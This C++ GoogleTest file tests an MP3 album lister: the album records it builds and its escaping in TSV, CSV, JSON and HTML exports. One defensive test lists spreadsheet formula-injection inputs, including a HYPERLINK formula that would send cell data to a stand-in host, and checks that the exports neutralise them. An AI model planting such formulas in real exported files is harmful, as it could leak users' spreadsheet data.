#include "listing/Records.h"

#include <gtest/gtest.h>

#include <atomic>
#include <filesystem>

#include "fixtures/Id3Builder.h"
#include "fixtures/Mp3Files.h"
#include "fixtures/TempDir.h"
#include "listing/AlbumLister.h"
#include "platform/CodePage.h"

namespace ploq {
namespace {

namespace fs = std::filesystem;
using namespace test;

// Remembers the folders in the order the walk enters them.
class WalkOrder : public ListerSink {
public:
    void status(const std::string&) override {}
    void progress(std::int64_t, std::int64_t, const std::string& folder) override {
        if (folders.empty() || folders.back() != folder) folders.push_back(folder);
    }
    std::vector<std::string> folders;
};

LameJob Artist(std::string artist) {
    LameJob job;
    job.seconds = 1;
    job.artist = std::move(artist);
    job.album = "Album";
    return job;
}

// The records follow the lines through the run's sort: among lines the list kept (the last of
// them without a line break), and with equal lines in the order the walk made them.
TEST(AlbumRecords, FollowTheSortedAlbumLinesOfAKeptList) {
    TempDir dir;
    PlaceMp3(Artist("Beta"), dir / "one/01.mp3");
    PlaceMp3(Artist("alpha"), dir / "two/01.mp3");
    PlaceMp3(Artist("Beta"), dir / "three/01.mp3");
    Id3v2Tag tag;  // a code page byte: the record has it as UTF-8
    tag.add(Id3v2Frame("TPE1", Latin1Text("\xC4rger"))).add(Id3v2Frame("TALB", Latin1Text("Album")));
    PlaceMp3WithTags(dir / "four/01.mp3", tag.bytes());

    ListText list("Middle\r\nzz");
    ListerOptions options;
    options.searchPath = dir.path().string();
    options.lineTemplate = "%I";
    options.widths.fill("0");
    options.clearList = false;
    WalkOrder walk;
    AlbumLister lister(list, walk);
    lister.keepAlbums(true);
    lister.run(options);

    ASSERT_EQ(list.text(), "alpha\r\n\xC4rger\r\nBeta\r\nBeta\r\nMiddle\r\nzz\r\n");
    const auto& got = lister.albums();
    ASSERT_EQ(got.size(), 4u);
    std::vector<std::string> artists;
    for (const auto& r : got) artists.push_back(r.artist.utf8);
    EXPECT_EQ(artists, (std::vector<std::string>{"alpha", "\xC3\x84rger", "Beta", "Beta"}));
    // The two equal lines keep the walk's order, and so do their records.
    std::vector<std::string> betas;
    for (const auto& folder : walk.folders)
        if (folder.ends_with("/one") || folder.ends_with("/three")) betas.push_back(folder);
    ASSERT_EQ(betas.size(), 2u);
    EXPECT_EQ(got[2].folder, betas[0]);
    EXPECT_EQ(got[3].folder, betas[1]);
    for (const auto& r : got) {
        EXPECT_EQ(r.files, 1);
        EXPECT_EQ(r.bytes, fs::file_size(fs::path(r.folder) / "01.mp3"));
        EXPECT_EQ(r.line, r.artist.line);
    }

    // Without keeping the albums the run makes the same list.
    ListText again("Middle\r\nzz");
    AlbumLister(again, walk).run(options);
    EXPECT_EQ(again.text(), list.text());
}

// Stops the run once it has read a given number of files.
class StopAfter : public ListerSink {
public:
    explicit StopAfter(std::int64_t files) : files_(files) {}
    void status(const std::string&) override {}
    void progress(std::int64_t files, std::int64_t, const std::string&) override {
        if (files >= files_) stop.store(true);
    }
    std::atomic<bool> stop{false};

private:
    std::int64_t files_;
};

// A stopped run drops the album it was reading, line and record alike.
TEST(AlbumRecords, AStoppedRunHasTheRecordsOfItsLines) {
    TempDir dir;
    for (const char* album : {"a", "b", "c"}) {
        PlaceMp3(Artist(album), dir / album / "01.mp3");
        PlaceMp3(Artist(album), dir / album / "02.mp3");
    }
    ListText list;
    ListerOptions options;
    options.searchPath = dir.path().string();
    options.lineTemplate = "%I";
    options.widths.fill("0");
    options.jobs = 1;
    StopAfter sink(3);  // the second album's first file
    AlbumLister lister(list, sink);
    lister.keepAlbums(true);
    ASSERT_EQ(lister.run(options, &sink.stop), RunEnd::stopped);
    ASSERT_EQ(list.rowCount(), 1u) << list.text();
    ASSERT_EQ(lister.albums().size(), 1u);
    EXPECT_EQ(lister.albums()[0].artist.utf8 + "\r\n", list.text());
    EXPECT_EQ(lister.albums()[0].files, 2);
}

Album Awkward() {
    Album r;
    r.folder = "/m/a\tb\\c\xff";  // a byte that is no UTF-8: the bytes go along
    r.artist.utf8 = "say \"hi\", all";
    r.album.utf8 = "two\r\nlines";
    r.comment.utf8 = "back\\slash\nnew";
    r.files = 2;
    r.milliseconds = 61'000;
    r.bytes = 5000000000;
    r.variableRate = true;
    r.sampleRates = {44100, 48000};
    r.channelModes = {"Joint Stereo", "Mono"};
    r.flags[static_cast<std::size_t>(AlbumFlag::mixedSamplerate)] = true;
    r.flags[static_cast<std::size_t>(AlbumFlag::mixedMode)] = true;
    return r;
}

TEST(AlbumRecordFormats, EscapeEachFormatsSpecialCharacters) {
    const std::vector<Album> records{Awkward()};
    EXPECT_EQ(
        RecordsTsv(records),
        "folder\tfolder_bytes\tartist\talbum\tyear\tgenre\tcomment\tfiles\tseconds\tbytes\tbitrate\tvbr\t"
        "sample_rates\tchannel_modes\tencoders\tlabel\tflags\n"
        "/m/a\\tb\\\\c\xEF\xBF\xBD\t47;109;47;97;9;98;92;99;255\tsay \"hi\", "
        "all\ttwo\\r\\nlines\t\t\tback\\\\slash\\nnew\t2\t61\t"
        "5000000000\t\ttrue\t44100;48000\tJoint Stereo;Mono\t\t\tmixed-samplerate;mixed-mode\n");
    EXPECT_EQ(RecordsCsv(records).substr(RecordsCsv(records).find("\r\n") + 2),
              "/m/a\tb\\c\xEF\xBF\xBD,47;109;47;97;9;98;92;99;255,\"say \"\"hi\"\", "
              "all\",\"two\r\nlines\",,,\"back\\slash\nnew\",2,61,"
              "5000000000,,true,44100;48000,Joint Stereo;Mono,,,mixed-samplerate;mixed-mode\r\n");
    EXPECT_EQ(
        RecordsJsonLines(records),
        "{\"folder\":\"/m/"
        "a\\tb\\\\c\xEF\xBF\xBD\",\"folder_bytes\":[47,109,47,97,9,98,92,99,255],\"artist\":\"say "
        "\\\"hi\\\", "
        "all\",\"album\":\"two\\r\\nlines\",\"year\":\"\",\"genre\":\"\",\"comment\":\"back\\\\slash\\nnew\","
        "\"files\":2,\"seconds\":61,\"bytes\":5000000000,\"bitrate\":null,\"vbr\":true,"
        "\"sample_rates\":[44100,48000],\"channel_modes\":[\"Joint Stereo\",\"Mono\"],\"encoders\":[],"
        "\"label\":\"\",\"flags\":[\"mixed-samplerate\",\"mixed-mode\"]}\n");
    const std::string html = RecordsHtml(records);
    EXPECT_NE(html.find("<td>say &quot;hi&quot;, all</td>"), std::string::npos) << html;
    EXPECT_NE(html.find("<td>0:01:01</td>"), std::string::npos) << html;
    EXPECT_NE(LinesHtml({"a <b> & c"}).find("<tr><td>a &lt;b&gt; &amp; c</td></tr>"), std::string::npos);
}

// A value a spreadsheet would run as a formula gets a leading "'" in CSV and TSV (after it the
// format's own quoting or escapes apply); raw keeps it exactly; JSON never changes it.
TEST(AlbumRecordFormats, FormulaCellsAreTextUnlessRaw) {
    struct Case {
        const char* value;
        const char* csv;  // the cell, guarded
        const char* tsv;
    };
    const Case cases[] = {
        {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\"",
         "'=HYPERLINK(\"http://x/?\"&A1)"},
        {"+SUM(1+1)", "'+SUM(1+1)", "'+SUM(1+1)"},
        {"-2+3", "'-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
        {"\t=1+1", "'\t=1+1", "'\\t=1+1"},
        {"\r=1+1", "\"'\r=1+1\"", "'\\r=1+1"},
        // Only the first character counts.
        {"A=B", "A=B", "A=B"},
        {"", "", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.value);
        // The artist is the third cell: folder and folder_bytes before it are empty.
        Album r;
        r.artist.utf8 = c.value;
        const std::vector<Album> records{r};
        EXPECT_NE(RecordsCsv(records).find("\r\n,," + std::string(c.csv) + ","), std::string::npos)
            << RecordsCsv(records);
        EXPECT_NE(RecordsTsv(records).find("\n\t\t" + std::string(c.tsv) + "\t"), std::string::npos)
            << RecordsTsv(records);
        // Raw: every cell as it is (no value here holds "'" itself).
        const std::string rawCsv = RecordsCsv(records, true);
        EXPECT_EQ(rawCsv.find('\''), std::string::npos) << rawCsv;
        EXPECT_EQ(RecordsTsv(records, true).find('\''), std::string::npos);
        EXPECT_EQ(RecordsJsonLines(records).find('\''), std::string::npos);
    }
}

}  // namespace
}  // namespace ploq

namespace ploq {
namespace {

// What appendLine says it added is what lines() gains: the records' place in the list.
TEST(ListTextAppend, ReturnsTheLinesTheListGained) {
    struct Case {
        const char* before;
        const char* line;
        std::size_t added;
    };
    for (const Case& c :
         {Case{"", "a", 1}, Case{"", "", 1}, Case{"x\r\n", "", 1}, Case{"x", "", 0}, Case{"x", "a", 1},
          Case{"x", "a\nb", 2}, Case{"x", "a\r\n", 1}, Case{"", "a\r\n", 2}, Case{"x\r\n", "a\rb\nc", 3}}) {
        SCOPED_TRACE(std::string(c.before) + "|" + c.line);
        ListText list{std::string(c.before)};
        const std::size_t rows = list.lines().size();
        EXPECT_EQ(list.appendLine(c.line), c.added);
        EXPECT_EQ(list.lines().size(), rows + c.added);
    }
}

}  // namespace
}  // namespace ploq
